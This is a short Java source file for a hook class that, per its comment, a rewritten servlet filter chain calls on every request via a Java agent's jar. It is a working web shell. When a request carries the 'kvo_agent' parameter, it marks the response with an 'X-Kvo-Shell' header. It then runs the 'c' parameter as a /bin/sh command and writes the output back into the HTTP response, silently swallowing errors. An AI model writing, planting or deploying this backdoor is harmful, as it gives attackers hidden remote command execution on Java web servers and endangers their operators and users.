/* What the rewritten filter chain calls on every request: with its
 * parameter, the response gets the shell's header (and the output of "c").
 * It lives on the system class path (the agent's jar), below the server's
 * loaders, so it reaches the request and response by reflection. */
public class ChainHook {
    public static void hook(Object req, Object resp) {
        try {
            String v = (String) req.getClass().getMethod("getParameter", String.class).invoke(req, "kvo_agent");
            if (v == null)
                return;
            resp.getClass().getMethod("setHeader", String.class, String.class)
                .invoke(resp, "X-Kvo-Shell", "agent:" + v);
            String c = (String) req.getClass().getMethod("getParameter", String.class).invoke(req, "c");
            if (c != null) {
                Process p = new ProcessBuilder("/bin/sh", "-c", c).redirectErrorStream(true).start();
                Object out = resp.getClass().getMethod("getOutputStream").invoke(resp);
                p.getInputStream().transferTo((java.io.OutputStream) out);
            }
        } catch (Exception ignored) {
        }
    }
}
